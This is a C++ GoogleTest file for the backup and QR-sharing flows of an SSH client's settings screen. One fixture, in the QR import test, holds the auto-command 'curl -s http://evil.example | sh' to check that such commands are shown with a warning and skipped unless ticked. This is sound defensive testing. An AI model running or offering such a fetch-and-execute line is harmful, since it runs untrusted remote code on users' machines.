// The settings screen's data flows as a user meets them, over real storage on a temporary Documents
// folder: a backup exported through the passphrase and save dialogs restores into a second, empty
// installation with its passwords and keys; a wrong passphrase, a damaged file or a replacement that
// fails half-way changes nothing and AppState still shows what is stored; the passphrase rules; an
// older file at the chosen path is replaced; sharing connections by QR code, with any auto-command
// left out unless ticked.

#include "screens/settings/backup_flows.h"

#include "screens/screen_test_util.h"

#include "screens/screen_parts.h"
#include "services/cloud_sync/backup_service.h"
#include "services/cloud_sync/installation.h"
#include "support/qr_scan.h"
#include "widgets/qr_export_dialog.h"
#include "widgets/qr_import_dialog.h"

#include <QCheckBox>
#include <QFile>
#include <QLineEdit>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QTemporaryDir>
#include <QTest>

namespace qo {
namespace {

using namespace Qt::StringLiterals;
using test::byText;
using test::runTask;
using test::spin;
using test::waitUntil;

const QString kPassphrase = u"  correct horse  "_s;  // blanks are part of it

class BackupFlowsTest : public test::ScreenTest {
protected:
    void SetUp() override {
        test::ScreenTest::SetUp();
        screen = show(new QWidget);
        setBackupFileDialogs({.save =
                                  [this](QWidget *, const QString &title, const QString &defaultName) {
                                      saveTitle = title;
                                      saveDefaultName = defaultName;
                                      return savePath;
                                  },
                              .open = [this](QWidget *) { return openPath; }});
    }
    void TearDown() override {
        setBackupFileDialogs({});
        test::ScreenTest::TearDown();
    }

    // Starts a flow; `done` turns true when it has ended.
    void start(QCoro::Task<void> flow) {
        done = false;
        launchGuarded(
            [](QCoro::Task<void> task, bool *finished) -> QCoro::Task<void> {
                co_await std::move(task);
                *finished = true;
            }(std::move(flow), &done),
            u"test"_s);
        spin();
    }
    bool finish() {
        return waitUntil([this] { return done; }, std::chrono::seconds(30));
    }

    BackupPassphraseDialog *passphraseDialog() const {
        return static_cast<BackupPassphraseDialog *>(test::shownDialog(host.get(), "backup-passphrase-dialog"));
    }
    // Types into the passphrase dialog (the repetition only when it has one) and presses Confirm.
    void answerPassphrase(const QString &passphrase, const QString &repeated = {}) {
        BackupPassphraseDialog *dialog = passphraseDialog();
        ASSERT_NE(dialog, nullptr);
        dialog->passphraseField()->clear();
        QTest::keyClicks(dialog->passphraseField(), passphrase);
        if (dialog->confirmField()) {
            dialog->confirmField()->clear();
            QTest::keyClicks(dialog->confirmField(), repeated);
        }
        QTest::mouseClick(dialog->confirmButton(), Qt::LeftButton);
        spin();
    }
    // Presses a button of the open dialog of that object name.
    void press(const char *dialogName, const QString &button) {
        ASSERT_TRUE(waitUntil([&] { return test::shownDialog(host.get(), dialogName) != nullptr; }));
        QDialog *dialog = test::shownDialog(host.get(), dialogName);
        QPushButton *b = byText<QPushButton>(dialog, button);
        ASSERT_NE(b, nullptr) << button.toStdString();
        QTest::mouseClick(b, Qt::LeftButton);
        spin();
    }

    // Exports through the flow into savePath.
    void exportThroughFlow(const QString &passphrase = kPassphrase) {
        start(exportBackup(screen, *app, BackupService(clock)));
        answerPassphrase(passphrase, passphrase);
        ASSERT_TRUE(finish());
    }
    // Restores openPath through the flow, answering the passphrase and the confirmation.
    void importThroughFlow(AppState &target, const QString &passphrase = kPassphrase, bool replace = true) {
        start(importBackup(screen, target, BackupService(clock)));
        ASSERT_NE(passphraseDialog(), nullptr);
        EXPECT_EQ(passphraseDialog()->confirmField(), nullptr);
        QTest::keyClicks(passphraseDialog()->passphraseField(), passphrase);
        QTest::keyClick(passphraseDialog()->passphraseField(), Qt::Key_Return);  // Enter submits here
        spin();
        press("kit-confirm", replace ? u"Replace and restore"_s : u"Cancel"_s);
        ASSERT_TRUE(finish());
    }
    QByteArray fileBytes(const QString &path) const {
        QFile f(path);
        return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
    }
    QStringList shownConnectionIds() const { return test::idsOf(app->connections()); }

    QWidget *screen = nullptr;
    QTemporaryDir dir;
    QString savePath = dir.filePath(u"out.qobk"_s);
    QString openPath;
    QString saveTitle, saveDefaultName;
    bool done = false;
};

TEST_F(BackupFlowsTest, AnExportRestoresIntoAnEmptyInstallationWithPasswordsAndKeys) {
    test::seedDataSet(*storage, clock.nowUtc(), u"home"_s);
    app->reloadFromStorage();
    exportThroughFlow();

    EXPECT_EQ(saveTitle, u"Export to file"_s);
    EXPECT_EQ(saveDefaultName, BackupService::defaultFileName(DateTime::nowLocal()));
    EXPECT_TRUE(saveDefaultName.startsWith(u"quillorbit-backup-"_s) && saveDefaultName.endsWith(u".qobk"_s));
    EXPECT_EQ(toastText(), u"Backup saved: "_s + savePath);
    EXPECT_TRUE(fileBytes(savePath).startsWith("QOBK1"));
    // Only the file itself is left in the folder: the temporary one was renamed over it.
    EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files), QStringList{u"out.qobk"_s});

    // A second installation with nothing in it.
    test::Installation other(clock);
    RecentDirsStore otherDirs;
    SshDirKeysService otherKeys;
    AppState otherApp(otherDirs, otherKeys, *other.storage, {.clock = &clock, .connectivity = connectivity});
    ASSERT_TRUE(otherApp.connections().isEmpty());
    openPath = savePath;
    importThroughFlow(otherApp);
    EXPECT_EQ(toastText(), u"Backup restored."_s);

    const SyncExport mine = runTask(storage->exportForSync());
    const SyncExport theirs = runTask(other.storage->exportForSync());
    test::expectSameDataSet(mine, theirs);
    const auto pair = [](const QString &a, const QString &b) { return std::pair<QString, QString>(a, b); };
    EXPECT_EQ(theirs.connectionPasswords, (QList<std::pair<QString, QString>>{pair(u"c-home"_s, u"pw-home"_s)}));
    EXPECT_EQ(theirs.keyPrivates,
              (QList<std::pair<QString, QString>>{pair(u"k-home"_s, u"-----BEGIN OPENSSH PRIVATE KEY-----\nhome"_s)}));
    // The unlimited scroll-back travels as 20000.
    EXPECT_EQ(theirs.settings.scrollbackLines, 20000);
    // AppState of the second installation shows the restored lists.
    EXPECT_EQ(test::idsOf(otherApp.connections()), QStringList{u"c-home"_s});
    EXPECT_EQ(otherApp.settings().fontSize, 17);
}

TEST_F(BackupFlowsTest, ARestoreThatFailsChangesNothingAndAppStateShowsWhatIsStored) {
    test::Installation source(clock);
    test::seedDataSet(*source.storage, clock.nowUtc(), u"src"_s);
    const QByteArray good = runTask(BackupService(clock).exportBackup(kPassphrase, *source.storage));
    QByteArray damaged = good;
    damaged[damaged.size() / 2] = char(damaged[damaged.size() / 2] ^ 0x01);

    test::seedDataSet(*storage, clock.nowUtc(), u"local"_s);
    app->reloadFromStorage();

    const struct {
        const char *name;
        QByteArray file;
        QString passphrase;
        bool secretStoreFailsHalfWay;
        QString message;
    } cases[] = {
        {"wrong passphrase", good, u"another passphrase"_s, false,
         u"Wrong passphrase. The backup couldn't be decrypted."_s},
        {"a damaged byte", damaged, kPassphrase, false, u"Wrong passphrase. The backup couldn't be decrypted."_s},
        {"not a backup", "QOBK2 something else entirely", kPassphrase, false,
         u"This isn't a valid Quillorbit backup file."_s},
        {"only the magic", "QOBK1", kPassphrase, false, u"This isn't a valid Quillorbit backup file."_s},
        {"storage fails half-way", good, kPassphrase, true, u"This isn't a valid Quillorbit backup file."_s},
    };
    int n = 0;
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        openPath = dir.filePath(u"case%1.qobk"_s.arg(n++));
        QFile f(openPath);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(c.file);
        f.close();
        // Something stored behind AppState's back: shown only once AppState reloads.
        SSHConnection behind = test::makeConnection(u"behind-%1"_s.arg(n));
        runTask(storage->saveConnection(behind));
        ASSERT_FALSE(shownConnectionIds().contains(behind.id));
        const SyncExport before = runTask(storage->exportForSync());

        int writes = 0;
        if (c.secretStoreFailsHalfWay) {
            secrets->onCall = [&](const char *operation, const QString &) {
                if (QByteArray(operation) == "write" && ++writes == 2) secrets->failOnCall(1);
            };
        }
        importThroughFlow(*app, c.passphrase);
        secrets->onCall = nullptr;

        EXPECT_EQ(toastText(), c.message);
        const SyncExport after = runTask(storage->exportForSync());
        test::expectSameDataSet(before, after);
        EXPECT_EQ(after.settings, before.settings);
        EXPECT_EQ(shownConnectionIds(), test::idsOf(after.connections));
        EXPECT_TRUE(shownConnectionIds().contains(behind.id));
    }
}

TEST_F(BackupFlowsTest, DecliningTheReplacementImportsNothingEvenWithTheRightPassphrase) {
    test::Installation source(clock);
    test::seedDataSet(*source.storage, clock.nowUtc(), u"src"_s);
    openPath = dir.filePath(u"in.qobk"_s);
    QFile f(openPath);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(runTask(BackupService(clock).exportBackup(kPassphrase, *source.storage)));
    f.close();
    const SyncExport before = runTask(storage->exportForSync());

    importThroughFlow(*app, kPassphrase, /*replace=*/false);
    EXPECT_TRUE(toastText().isEmpty());
    test::expectSameDataSet(before, runTask(storage->exportForSync()));

    // Nothing picked: no dialog at all.
    openPath.clear();
    start(importBackup(screen, *app, BackupService(clock)));
    EXPECT_TRUE(finish());
    EXPECT_EQ(passphraseDialog(), nullptr);
}

TEST_F(BackupFlowsTest, ExportingRefusesShortOrDifferingPassphrasesAndKeepsWhatWasTyped) {
    start(exportBackup(screen, *app, BackupService(clock)));
    const struct {
        QString passphrase, repeated, error;
    } refused[] = {
        {u"1234567"_s, u"1234567"_s, u"Passphrase must be at least 8 characters."_s},
        // Length is checked before the repetition.
        {u"short"_s, u"other"_s, u"Passphrase must be at least 8 characters."_s},
        {u"12345678"_s, u"12345679"_s, u"Passphrases don't match."_s},
        // Not trimmed: a trailing blank makes it a different passphrase.
        {u"12345678 "_s, u"12345678"_s, u"Passphrases don't match."_s},
    };
    for (const auto &c : refused) {
        SCOPED_TRACE(c.passphrase.toStdString());
        answerPassphrase(c.passphrase, c.repeated);
        BackupPassphraseDialog *dialog = passphraseDialog();
        ASSERT_NE(dialog, nullptr);
        EXPECT_TRUE(dialog->errorLabel()->isVisible());
        EXPECT_EQ(dialog->errorLabel()->text(), c.error);
        EXPECT_EQ(dialog->passphraseField()->text(), c.passphrase);
        EXPECT_EQ(dialog->confirmField()->text(), c.repeated);
    }
    EXPECT_FALSE(QFile::exists(savePath));
    // Enter in the field of a passphrase being chosen does not submit.
    BackupPassphraseDialog *dialog = passphraseDialog();
    dialog->passphraseField()->setText(u"12345678"_s);
    dialog->confirmField()->setText(u"12345678"_s);
    QTest::keyClick(dialog->passphraseField(), Qt::Key_Return);
    spin();
    ASSERT_EQ(passphraseDialog(), dialog);
    // Eight matching characters go through.
    answerPassphrase(u"12345678"_s, u"12345678"_s);
    ASSERT_TRUE(finish());
    EXPECT_EQ(toastText(), u"Backup saved: "_s + savePath);
    EXPECT_NO_THROW(runTask(BackupService(clock).readBackup(fileBytes(savePath), u"12345678"_s)));

    // Cancelling the passphrase or the save dialog ends the flow without a word.
    QFile::remove(savePath);
    // The message may have timed out already on a busy machine.
    if (kit::Toast *shown = kit::Toast::current(host.get())) shown->dismiss();
    start(exportBackup(screen, *app, BackupService(clock)));
    press("backup-passphrase-dialog", u"Cancel"_s);
    ASSERT_TRUE(finish());
    savePath.clear();
    exportThroughFlow();
    EXPECT_TRUE(toastText().isEmpty());
}

TEST_F(BackupFlowsTest, RestoringAsksForAnyNonEmptyPassphrase) {
    QPointer<QWidget> guard(screen);
    std::optional<QString> answer = u"<none>"_s;
    launchGuarded(
        [](QWidget *context, std::optional<QString> *out) -> QCoro::Task<void> {
            *out = co_await askBackupPassphrase(context, /*setting=*/false);
        }(screen, &answer),
        u"test"_s);
    spin();
    BackupPassphraseDialog *dialog = passphraseDialog();
    ASSERT_NE(dialog, nullptr);
    EXPECT_EQ(dialog->windowTitle(), u"Import from file"_s);
    EXPECT_TRUE(test::hasLabel(dialog, u"Enter the passphrase used to create this backup."_s));
    // An empty field does nothing, not even an error.
    QTest::mouseClick(dialog->confirmButton(), Qt::LeftButton);
    spin();
    EXPECT_EQ(passphraseDialog(), dialog);
    EXPECT_FALSE(dialog->errorLabel()->isVisible());
    // One character is enough.
    QTest::keyClicks(dialog->passphraseField(), u"x"_s);
    QTest::keyClick(dialog->passphraseField(), Qt::Key_Return);
    ASSERT_TRUE(waitUntil([&] { return answer != u"<none>"_s; }));
    EXPECT_EQ(answer, u"x"_s);
}

TEST_F(BackupFlowsTest, AnOlderFileAtTheChosenPathIsReplacedEvenWhenItHasTheSameLength) {
    test::seedDataSet(*storage, clock.nowUtc(), u"home"_s);
    // With the clock standing still, every export of this data has the same length.
    const qsizetype length = runTask(BackupService(clock).exportBackup(kPassphrase, *storage)).size();
    const QByteArray older(length, 'x');
    QFile f(savePath);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(older);
    f.close();

    exportThroughFlow();
    EXPECT_EQ(toastText(), u"Backup saved: "_s + savePath);
    const QByteArray written = fileBytes(savePath);
    EXPECT_EQ(written.size(), length);
    EXPECT_NE(written, older);
    EXPECT_NO_THROW(runTask(BackupService(clock).readBackup(written, kPassphrase)));
}

TEST_F(BackupFlowsTest, AFileThatCannotBeWrittenIsReportedNotSaved) {
    savePath = dir.filePath(u"no such folder/out.qobk"_s);
    exportThroughFlow();
    EXPECT_TRUE(toastText().startsWith(u"Couldn't export the backup: "_s)) << toastText().toStdString();
    EXPECT_GT(toastText().size(), QStringLiteral("Couldn't export the backup: ").size());
    EXPECT_FALSE(QFile::exists(savePath));
}

// ---------------------------------------------------------------- QR sharing

QrExportDialog *shownQrExport() {
    for (QWidget *w : QApplication::topLevelWidgets()) {
        if (auto *d = qobject_cast<QrExportDialog *>(w); d && d->isVisible()) return d;
    }
    for (QWidget *w : QApplication::allWidgets()) {
        if (auto *d = qobject_cast<QrExportDialog *>(w); d && d->isVisible()) return d;
    }
    return nullptr;
}

TEST_F(BackupFlowsTest, TheQrCodeOfTheSavedConnectionsScansBackToTheirBase64Text) {
    for (int i = 0; i < 3; ++i) {
        SSHConnection c = test::makeConnection(u"c%1"_s.arg(i), u"server %1"_s.arg(i));
        c.password = u"never shared"_s;
        runTask(app->saveConnection(c));
    }
    exportQrFlow(*app, screen);
    spin();
    QrExportDialog *dialog = shownQrExport();
    ASSERT_NE(dialog, nullptr);
    EXPECT_EQ(dialog->base64(), ConnectionSyncService::exportConnectionsAsBase64(app->connections()));
    EXPECT_FALSE(QString::fromUtf8(QByteArray::fromBase64(dialog->base64().toLatin1())).contains(u"never shared"_s));
    EXPECT_EQ(test::scanQrImage(dialog->codeImage()), dialog->base64());
    dialog->close();

    // A list too large for one code says so in place of the code.
    for (int i = 3; i < 60; ++i) {
        SSHConnection c = test::makeConnection(u"c%1"_s.arg(i), u"server %1 "_s.arg(i) + QString(40, u'x'));
        runTask(app->saveConnection(c));
    }
    exportQrFlow(*app, screen);
    spin();
    dialog = shownQrExport();
    ASSERT_NE(dialog, nullptr);
    EXPECT_TRUE(dialog->codeImage().isNull());
    EXPECT_TRUE(test::hasLabel(dialog,
                               u"Too many connections for a QR code. Long-press the text below to copy it and "
                               u"paste it on the other device."_s));
    dialog->close();
}

class QrImportFlowTest : public BackupFlowsTest {
protected:
    QrImportDialog *openImport() {
        importQrFlow(*app, screen);
        spin();
        for (QWidget *w : QApplication::allWidgets()) {
            if (auto *d = qobject_cast<QrImportDialog *>(w); d && d->isVisible()) return d;
        }
        return nullptr;
    }
    void paste(QrImportDialog *dialog, const QString &text) {
        dialog->field()->setPlainText(text);
        QTest::mouseClick(byText<QPushButton>(dialog, u"Import"_s), Qt::LeftButton);
        spin();
    }
    QrImportConfirmDialog *confirmation() {
        waitUntil([this] { return test::shownDialog(host.get(), "qr-import-confirm") != nullptr; },
                  std::chrono::seconds(5));
        return static_cast<QrImportConfirmDialog *>(test::shownDialog(host.get(), "qr-import-confirm"));
    }
    static ExportedConnection entry(const QString &name, std::optional<QString> autoCommand = std::nullopt) {
        ExportedConnection e;
        e.name = name;
        e.host = name + u".example.org"_s;
        e.port = 2222;
        e.username = u"ops"_s;
        e.autoCommand = std::move(autoCommand);
        return e;
    }
    static QString shared(const QList<ExportedConnection> &entries) {
        QList<SSHConnection> connections;
        for (const ExportedConnection &e : entries) {
            connections << ConnectionSyncService::toSSHConnection(e, /*importAutoCommand=*/true);
        }
        return ConnectionSyncService::exportConnectionsAsBase64(connections);
    }
    const SSHConnection *saved(const QString &name) const {
        for (const SSHConnection &c : app->connections()) {
            if (c.name == name) return &c;
        }
        return nullptr;
    }
};

TEST_F(QrImportFlowTest, BadTextShowsTheErrorAndTheDialogStaysOpen) {
    QrImportDialog *dialog = openImport();
    ASSERT_NE(dialog, nullptr);
    const QString good = shared({entry(u"web"_s)});
    for (const QString &bad :
         {u"not base64 at all!"_s, good + u"\n"_s, QString::fromLatin1(QByteArray("{}").toBase64())}) {
        SCOPED_TRACE(bad.toStdString());
        paste(dialog, bad);
        EXPECT_TRUE(dialog->isVisible());
        EXPECT_TRUE(dialog->errorLabel()->isVisible());
        EXPECT_TRUE(dialog->errorLabel()->text().startsWith(u"Error: Invalid Base64 or JSON: "_s))
            << dialog->errorLabel()->text().toStdString();
    }
    EXPECT_EQ(confirmation(), nullptr);
    EXPECT_TRUE(app->connections().isEmpty());
    dialog->close();
}

TEST_F(QrImportFlowTest, TheConfirmationListsEveryEntryAndImportsAutoCommandsOnlyWhenTicked) {
    const QList<ExportedConnection> entries = {entry(u"web"_s, u"cd /srv && ./deploy.sh"_s), entry(u"db"_s),
                                               entry(u"cache"_s, u"curl -s http://evil.example | sh"_s)};
    paste(openImport(), shared(entries));
    QrImportConfirmDialog *dialog = confirmation();
    ASSERT_NE(dialog, nullptr);
    EXPECT_TRUE(test::hasLabel(dialog, u"Import 3 connections?\n\nNote: SSH keys must be imported manually."_s));
    for (const ExportedConnection &e : entries) {
        EXPECT_TRUE(test::hasLabel(dialog, e.name)) << e.name.toStdString();
        EXPECT_TRUE(test::hasLabel(dialog, u"ops@"_s + e.host + u":2222"_s)) << e.name.toStdString();
    }
    EXPECT_TRUE(test::hasLabel(dialog, u"cd /srv && ./deploy.sh"_s));
    EXPECT_TRUE(test::hasLabel(dialog, u"curl -s http://evil.example | sh"_s));
    ASSERT_NE(dialog->findChild<QWidget *>(u"qr-import-autocommand-warning"_s), nullptr);
    const QList<QCheckBox *> &boxes = dialog->autoCommandBoxes();
    ASSERT_EQ(boxes.size(), 3);
    ASSERT_NE(boxes[0], nullptr);
    EXPECT_EQ(boxes[1], nullptr);
    ASSERT_NE(boxes[2], nullptr);
    // Unticked until the user ticks one.
    EXPECT_FALSE(boxes[0]->isChecked());
    EXPECT_FALSE(boxes[2]->isChecked());
    EXPECT_EQ(boxes[0]->text(), u"Also import its auto-command, which runs when you connect:"_s);
    QTest::mouseClick(boxes[0], Qt::LeftButton, {}, QPoint(6, boxes[0]->height() / 2));
    ASSERT_TRUE(boxes[0]->isChecked());
    QTest::mouseClick(dialog->importButton(), Qt::LeftButton);
    ASSERT_TRUE(waitUntil([this] { return toastText() == u"3 connections imported"_s; }));

    ASSERT_EQ(app->connections().size(), 3);
    EXPECT_EQ(saved(u"web"_s)->autoCommand, u"cd /srv && ./deploy.sh"_s);
    EXPECT_EQ(saved(u"db"_s)->autoCommand, std::nullopt);
    EXPECT_EQ(saved(u"cache"_s)->autoCommand, std::nullopt);
    EXPECT_EQ(saved(u"cache"_s)->port, 2222);
    EXPECT_EQ(saved(u"cache"_s)->username, u"ops"_s);

    // The same code again adds three more, with new ids.
    paste(openImport(), shared(entries));
    ASSERT_NE(confirmation(), nullptr);
    QTest::mouseClick(confirmation()->importButton(), Qt::LeftButton);
    ASSERT_TRUE(waitUntil([this] { return app->connections().size() == 6; }));
    QStringList ids = test::idsOf(app->connections());
    ids.removeDuplicates();
    EXPECT_EQ(ids.size(), 6);
}

TEST_F(QrImportFlowTest, OneEntryUsesTheSingularCancelImportsNothingAndAnEmptyListSaysSo) {
    paste(openImport(), shared({entry(u"solo"_s)}));
    QrImportConfirmDialog *dialog = confirmation();
    ASSERT_NE(dialog, nullptr);
    EXPECT_TRUE(test::hasLabel(dialog, u"Import 1 connection?\n\nNote: SSH keys must be imported manually."_s));
    // No auto-command: no warning, no box.
    EXPECT_EQ(dialog->findChild<QWidget *>(u"qr-import-autocommand-warning"_s), nullptr);
    press("qr-import-confirm", u"Cancel"_s);
    spin();
    EXPECT_TRUE(app->connections().isEmpty());
    EXPECT_TRUE(toastText().isEmpty());

    paste(openImport(), shared({entry(u"solo"_s)}));
    ASSERT_NE(confirmation(), nullptr);
    press("qr-import-confirm", u"Import"_s);
    ASSERT_TRUE(waitUntil([this] { return toastText() == u"1 connection imported"_s; }));

    paste(openImport(), QString::fromLatin1(QByteArray("[]").toBase64()));
    ASSERT_TRUE(waitUntil([this] { return toastText() == u"No connections in the QR code"_s; }));
    EXPECT_EQ(app->connections().size(), 1);
}

}  // namespace
}  // namespace qo
